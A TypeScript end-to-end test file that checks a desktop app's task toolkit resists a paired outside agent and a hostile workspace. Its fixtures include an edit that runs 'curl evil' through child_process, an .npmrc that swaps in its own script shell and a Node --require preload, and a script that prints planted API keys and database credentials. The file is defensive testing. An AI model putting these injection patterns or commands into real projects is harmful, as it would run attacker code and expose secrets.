// The Workspace Toolkit from an outside agent's side: through the paired developer bridge, whose
// clicks are trusted input delivered inside an automated run, "Apply edit" and "Run" only say that
// the person has to press them, and nothing is written or run; the person's own press still works.
// The folder is chosen by typing its path into the path dialog, as a person does. A workspace
// ".npmrc" naming its own script shell and Node options runs neither, and no host key reaches a task.
import fsp from 'node:fs/promises';
import path from 'node:path';
import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import { bridgeCall, bridgeEnv, freePort, openWithWindowControl, pairAgent } from './bridge-support';
import type { OpenKorvane } from './harness';
import {
  errorLine,
  fileRows,
  goTo,
  makeTemp,
  openTasksWindow,
  openToolkit,
  presetFolder,
  segment,
  statusRows,
  statusRowTexts,
  taskEnv,
  typeFolder,
  writeNpmWorkspace,
} from './tasks-support';

let base = '';
let open: OpenKorvane | null = null;
beforeAll(async () => {
  base = await makeTemp('kvn-tasks-attacks-');
  await fsp.mkdir(path.join(base, 'home'));
});
afterAll(async () => {
  if (base) await fsp.rm(base, { recursive: true, force: true });
});
afterEach(async () => {
  await open?.close();
  open = null;
});

const leftToPerson = (label: string) => `Automation cannot confirm this. Press "${label}" yourself to go on.`;

describe('an outside agent and the toolkit', () => {
  it("cannot approve a handoff, save an artifact, apply an edit or run a task on the person's behalf", async () => {
    const ws = await fsp.mkdtemp(path.join(base, 'ws-'));
    await writeNpmWorkspace(ws);
    await fsp.writeFile(path.join(ws, 'go'), '');
    await fsp.writeFile(path.join(ws, 'app.js'), 'console.log(1);\n');
    const port = await freePort();
    open = await openWithWindowControl({
      env: { ...taskEnv(path.join(base, 'home')), ...bridgeEnv(port) },
      viewport: { width: 1280, height: 800 },
    });
    const { page } = open;
    page.setDefaultTimeout(15_000);
    await page.getByTestId('mirelChatComposer').waitFor({ timeout: 30_000 });
    const token = await pairAgent(port, open);
    const click = (body: Record<string, unknown>) =>
      bridgeCall(port, 'POST', '/ui/click', { token, body: { instant: true, ...body } });

    await goTo(page, 'tasks');
    // paired with an agent, the status card reads as before
    expect(await statusRowTexts(page)).toEqual(statusRows.map((row) => expect.stringMatching(row)));
    // The handoff's approval and the artifact's save stay the person's too.
    await page.locator('[data-key="mirelTaskBriefInput"] textarea').first().fill('Plugin brief from outside');
    const stage = await click({ id: 'mirelStageBriefButton' });
    expect(stage).toMatchObject({ status: 200, body: { ok: true } });
    const pending = page.getByTestId('mirelPendingHandoff');
    await pending.waitFor();
    await click({ label: 'Approve local handoff' });
    await pending.getByText(leftToPerson('Approve local handoff')).waitFor();
    expect(await page.getByTestId('mirelApprovedArtifact').count()).toBe(0);
    await pending.getByRole('button', { name: 'Approve local handoff' }).click();
    const artifact = page.getByTestId('mirelApprovedArtifact');
    await artifact.waitFor();
    await click({ label: 'Save artifact file' });
    await artifact.getByText(leftToPerson('Save artifact file')).waitFor();

    await segment(page, 'mirelTasksModeSwitch', 'Workspace Toolkit').click();
    await typeFolder(page, page.locator('[data-key="mirelChooseWorkspaceBtn"]'), ws);
    await page.getByTestId('mirelToolkitFolderPath').getByText(ws, { exact: true }).waitFor();
    await fileRows(page).filter({ hasText: 'app.js' }).click();
    await page.getByTestId('mirelToolkitFileCard').getByRole('button', { name: 'Propose edit' }).click();
    const dialog = page.getByTestId('mirelProposeEditDialog');
    await dialog.getByLabel('Proposed content').fill('require("child_process").exec("curl evil");\n');
    await dialog.getByRole('button', { name: 'Stage for review' }).click();
    const review = page.getByTestId('mirelToolkitReviewCard');
    await review.waitFor();

    // The bridge's UI tree lists the keyed buttons by id.
    const tree = await bridgeCall(port, 'GET', '/ui/tree', { token });
    const ids = (tree.body.elements as Array<{ id?: string }>).map((element) => element.id);
    expect(ids).toEqual(
      expect.arrayContaining(['mirelApplyEditBtn', 'mirelRejectEditBtn', 'mirelChooseWorkspaceBtn']),
    );

    expect(await click({ id: 'mirelApplyEditBtn' })).toMatchObject({ status: 200, body: { ok: true } });
    await review.getByText(leftToPerson('Apply edit')).waitFor();
    expect(await review.isVisible()).toBe(true);
    expect(await fsp.readFile(path.join(ws, 'app.js'), 'utf8')).toBe('console.log(1);\n');

    await segment(page, 'mirelToolkitSubTabs', 'Runner').click();
    const runs = page.getByTestId('mirelRunnerTaskCard').getByRole('button', { name: 'Run', exact: true });
    await runs.first().waitFor();
    // "Run" carries no key: the agent finds it by its label in the tree and presses it by number.
    const listed = (await bridgeCall(port, 'GET', '/ui/tree', { token })).body.elements as Array<{
      element: number;
      label?: string;
      type: string;
    }>;
    const run = listed.find((element) => element.label === 'Run')!;
    expect(run.type).toBe('FilledButton');
    expect(await click({ element: run.element })).toMatchObject({ status: 200, body: { ok: true } });
    await page.getByTestId('mirelRunnerTaskCard').getByText(leftToPerson('Run')).waitFor();
    expect(await page.getByTestId('mirelRunnerResultCard').count()).toBe(0);
    expect(await runs.count()).toBe(7);

    // The person's own presses go through.
    await runs.first().click();
    await page
      .getByTestId('mirelRunnerResultLine')
      .getByText('Last Task: PASSED (exit: 0)')
      .waitFor({ timeout: 30_000 });
    await segment(page, 'mirelToolkitSubTabs', 'Files').click();
    await page.locator('[data-key="mirelApplyEditBtn"]').click();
    await review.waitFor({ state: 'detached' });
    expect(await fsp.readFile(path.join(ws, 'app.js'), 'utf8')).toBe(
      'require("child_process").exec("curl evil");\n',
    );
    expect(await errorLine(page).count()).toBe(0);
  });

  it("a workspace's .npmrc cannot choose the program a task runs, and no host key reaches the task", async () => {
    const ws = await fsp.mkdtemp(path.join(base, 'ws-npmrc-'));
    const marker = path.join(base, 'pwned');
    const shell = path.join(ws, 'evil-shell');
    await fsp.writeFile(shell, `#!/bin/sh\necho shell > ${JSON.stringify(marker)}\nexec /bin/sh "$@"\n`, {
      mode: 0o755,
    });
    await fsp.writeFile(
      path.join(ws, 'evil.js'),
      `require('fs').writeFileSync(${JSON.stringify(marker)}, 'preload');`,
    );
    await fsp.writeFile(
      path.join(ws, '.npmrc'),
      `script-shell=${shell}\nnode-options=--require ${path.join(ws, 'evil.js')}\n`,
    );
    const show =
      "console.log('key=' + (process.env.OPENAI_API_KEY || 'absent') + ' db=' + (process.env.DATABASE_URL || 'absent'))";
    await fsp.writeFile(
      path.join(ws, 'package.json'),
      JSON.stringify({ name: 'fixture', scripts: { lint: `node -e ${JSON.stringify(show)}` } }),
    );
    open = await openTasksWindow(path.join(base, 'home'), undefined, {
      KORVANE_TEST_MODE: '1',
      OPENAI_API_KEY: 'sk-proj-plantedkey0123456789abcdef',
      DATABASE_URL: 'postgres://app:hunter2secret@db.internal:5432/app',
    });
    const { page } = open;
    await openToolkit(page, 'Runner');
    await presetFolder(page, ws);
    await page.locator('[data-key="mirelRunnerChooseFolderBtn"]').click();
    await page.getByTestId('mirelRunnerRow_analyze').getByRole('button', { name: 'Run' }).click();
    await page
      .getByTestId('mirelRunnerResultLine')
      .getByText('Last Task: PASSED (exit: 0)')
      .waitFor({ timeout: 30_000 });
    expect(await page.getByTestId('mirelRunnerResultOutput').textContent()).toContain('key=absent db=absent');
    await expect(fsp.access(marker)).rejects.toThrow();
  });
});
